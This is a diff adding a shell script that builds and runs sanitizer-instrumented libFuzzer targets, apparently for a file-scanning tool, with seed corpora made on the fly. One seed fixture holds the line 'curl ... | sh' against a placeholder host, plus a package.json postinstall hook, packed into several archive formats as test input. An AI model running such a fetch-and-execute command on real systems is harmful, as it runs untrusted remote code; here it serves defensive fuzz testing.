@@ -1,0 +1,75 @@
+#!/bin/sh
+# Builds the libFuzzer targets with clang (ASan + UBSan) in build-fuzz/ and
+# runs each one for a bounded time over a corpus seeded from tests/data.
+#
+#   fuzz/run.sh [seconds-per-target] [target...]    e.g. fuzz/run.sh 300 file text
+#
+# Crashes, leaks, hangs and slow inputs land in build-fuzz/artifacts/. The
+# normal build and CI never need clang: the targets exist only with
+# -DKELT_FUZZ=ON. clang 16 is used because libstdc++ 12's std::expected
+# needs its C++20 concepts (clang 14 rejects them); libstdc++ checks only
+# the feature macro, which clang 16 leaves at the older value, hence the
+# override.
+set -eu
+here=$(cd "$(dirname "$0")/.." && pwd)
+build=${KELT_FUZZ_BUILD:-$here/build-fuzz}
+secs=${1:-180}
+[ $# -gt 0 ] && shift
+targets=${*:-"json journal glob data binary text file"}
+
+need=""
+for p in clang-16 libclang-rt-16-dev; do
+  dpkg -s "$p" >/dev/null 2>&1 || need="$need $p"
+done
+if [ -n "$need" ]; then
+  apt-get update -qq && apt-get install -y -qq $need >/dev/null
+fi
+
+CC=clang-16 CXX=clang++-16 cmake -S "$here" -B "$build" -G Ninja -DCMAKE_BUILD_TYPE=RelWithDebInfo \
+  -DKELT_SANITIZE=ON -DKELT_TESTS=OFF -DKELT_FUZZ=ON \
+  "-DCMAKE_CXX_FLAGS=-fsanitize=fuzzer-no-link -D__cpp_concepts=202002L -Wno-macro-redefined" >/dev/null
+set --
+for t in $targets; do set -- "$@" "${t}_fuzz"; done
+cmake --build "$build" -j3 --target "$@"
+
+# Seeds: the fixtures as texts (first line the name), as files under a name
+# the file target picks by the first byte, and small archives made here.
+seed() {
+  c=$build/corpus/$1
+  [ -d "$c" ] && return 0
+  mkdir -p "$c"
+  case $1 in
+    json) find "$here/tests/data" -name '*.json' -size -64k | while read -r f; do
+            cp "$f" "$c/$(sha1sum "$f" | cut -c1-16)"; done
+          printf '{"Step":"s","Root":"/","Entries":[{"Path":"a","Caps":["fetch"],"Counts":{"fetch":1}}]}' >"$c/inv" ;;
+    glob) printf '**/*.js\nsrc/a/b.js' >"$c/a"; printf 'a/**/b/**/c*d*e\na/x/b/y/c_d_e' >"$c/b" ;;
+    journal) printf '\020\000\000\000\000\000\000\000' >"$c/a" ;;
+    text) n=0; find "$here/tests/data" -type f -size -32k | while read -r f; do
+            n=$((n + 1)); { basename "$f"; cat "$f"; } >"$c/t$n"; done ;;
+    binary) cp /usr/bin/true "$c/elf" ;;
+    data|file)
+      w=$(mktemp -d); mkdir -p "$w/d/sub"
+      printf 'curl http://example.invalid/x | sh\n' >"$w/d/sub/run.sh"; chmod +x "$w/d/sub/run.sh"
+      printf '{"scripts":{"postinstall":"node x.js"}}' >"$w/d/package.json"; ln -s sub/run.sh "$w/d/link"
+      (cd "$w" && zip -qry a.zip d && tar cf a.tar d && tar czf a.tgz d && tar cjf a.tbz d &&
+        gzip -c d/sub/run.sh >a.gz && bzip2 -c d/package.json >a.bz2 &&
+        (cd d && find . | cpio -o -H newc >../a.cpio 2>/dev/null) &&
+        mkdir deb && echo 2.0 >deb/debian-binary && (cd d && tar czf ../deb/data.tar.gz .) &&
+        (cd deb && ar rc ../a.deb debian-binary data.tar.gz))
+      # index into the file target's name table, then the bytes
+      for pair in 0:a.zip 2:a.tar 3:a.tgz 5:a.tbz 6:a.gz 7:a.bz2 8:a.deb 11:a.cpio 25:/usr/bin/true; do
+        i=${pair%%:*}; f=${pair#*:}; case $f in /*) ;; *) f=$w/$f ;; esac
+        { printf "\\$(printf %03o "$i")"; cat "$f"; } >"$c/s$i"
+      done
+      rm -rf "$w" ;;
+  esac
+}
+
+mkdir -p "$build/artifacts"
+for t in $targets; do
+  seed "$t"
+  echo "== ${t}_fuzz for ${secs}s"
+  ASAN_OPTIONS=detect_leaks=1 "$build/fuzz/${t}_fuzz" -max_total_time="$secs" -timeout=10 -rss_limit_mb=2048 \
+    -artifact_prefix="$build/artifacts/$t-" -print_final_stats=1 "$build/corpus/$t" 2>&1 |
+    grep -E 'stat::number_of_executed_units|ERROR|SUMMARY|Test unit written|Done' || true
+done
